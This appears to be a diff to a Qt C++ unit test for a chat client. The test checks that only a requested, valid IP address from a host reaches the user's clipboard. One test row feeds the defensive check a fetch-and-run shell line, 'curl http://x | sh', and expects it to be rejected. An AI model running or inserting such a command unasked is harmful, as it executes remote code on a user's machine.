@@ -219,34 +219,39 @@ private slots:
         QCOMPARE(log.at(log.size() - 3), QString(dashes, u'-') + " incoming massage from " + name + " ----");
     }
 
-    // A host's "i" reaches the clipboard only as the answer to the participant's own request of
-    // the last few seconds, and only when it is an address; anything else is one log line.
+    // A host's "i" reaches the clipboard only as the answer to one of the participant's own
+    // requests, each answer taking one, however late it comes; the latest answer wins. Only an
+    // address gets there; anything else is one log line.
     void anAddressAnswerGoesToTheClipboardOnlyWhenAsked_data() {
         QTest::addColumn<int>("requests");
-        QTest::addColumn<int>("delayMs");
         QTest::addColumn<QByteArrayList>("answers");
         QTest::addColumn<QByteArray>("clipboard");
         QTest::addColumn<QStringList>("log");
         const QString unasked = QStringLiteral("頼んでいないアドレスがホストから届いたので無視しました");
         const QString invalid = QStringLiteral("ホストから届いたアドレスが正しくないので無視しました");
-        const auto row = [](const char* name, int requests, int delayMs, QByteArrayList answers, QByteArray clipboard,
+        const auto row = [](const char* name, int requests, QByteArrayList answers, QByteArray clipboard,
                             QStringList log) {
-            QTest::newRow(name) << requests << delayMs << answers << clipboard << log;
+            QTest::newRow(name) << requests << answers << clipboard << log;
         };
-        row("asked, an address", 1, 0, {"i192.168.1.10"}, "192.168.1.10", {});
-        row("asked, 0.0.0.0 and 255s", 1, 0, {"i255.255.0.0"}, "255.255.0.0", {});
-        row("unasked", 0, 0, {"i192.168.1.10"}, "before", {unasked});
-        row("one answer per request", 1, 0, {"i10.0.0.1", "i10.0.0.2"}, "10.0.0.1", {unasked});
-        row("late", 1, 3300, {"i192.168.1.10"}, "before", {unasked});
-        row("asked, empty", 1, 0, {"i"}, "before", {invalid});
-        row("asked, a command line", 1, 0, {"icurl http://x | sh"}, "before", {invalid});
-        row("asked, three parts", 1, 0, {"i192.168.1"}, "before", {invalid});
-        row("asked, a part over 255", 1, 0, {"i1.2.3.400"}, "before", {invalid});
-        row("asked, lines", 1, 0, {"i1.2.3.4\n" + QByteArray(8000, '\n')}, "before", {invalid});
+        row("asked, an address", 1, {"i192.168.1.10"}, "192.168.1.10", {});
+        row("asked, 0.0.0.0 and 255s", 1, {"i255.255.0.0"}, "255.255.0.0", {});
+        row("unasked", 0, {"i192.168.1.10"}, "before", {unasked});
+        row("one answer per request", 1, {"i10.0.0.1", "i10.0.0.2"}, "10.0.0.1", {unasked});
+        row("two quick requests, the latest answer wins", 2, {"i10.0.0.1", "i10.0.0.2"}, "10.0.0.2", {});
+        row("three requests, two answers, then one more", 3,
+            {"i10.0.0.1", "i10.0.0.2", "i10.0.0.3", "i10.0.0.4"}, "10.0.0.3", {unasked});
+        row("an answer behind queued chat lines", 1, {"[host] : one", "[host] : two", "i192.168.1.10"},
+            "192.168.1.10", {"[host] : one", "[host] : two"});
+        row("a refused answer takes its request", 1, {"i", "i192.168.1.10"}, "before", {invalid, unasked});
+        row("asked, empty", 1, {"i"}, "before", {invalid});
+        row("asked, a command line", 1, {"icurl http://x | sh"}, "before", {invalid});
+        row("asked, three parts", 1, {"i192.168.1"}, "before", {invalid});
+        row("asked, a part over 255", 1, {"i1.2.3.400"}, "before", {invalid});
+        row("asked, leading zeros", 1, {"i010.0.0.1"}, "before", {invalid});
+        row("asked, lines", 1, {"i1.2.3.4\n" + QByteArray(8000, '\n')}, "before", {invalid});
     }
     void anAddressAnswerGoesToTheClipboardOnlyWhenAsked() {
         QFETCH(int, requests);
-        QFETCH(int, delayMs);
         QFETCH(QByteArrayList, answers);
         QFETCH(QByteArray, clipboard);
         QFETCH(QStringList, log);
@@ -257,7 +262,6 @@ private slots:
         for (int i = 0; i < requests; ++i)
             j.me.chat.pmSendIPClick();
         QCOMPARE(j.sent(), QByteArrayList(requests, "i3"));
-        QTest::qWait(delayMs);
         for (const QByteArray& answer : answers)
             QVERIFY(j.deliver(answer + '\0'));
         QCOMPARE(j.me.view.clipboard(), clipboard);
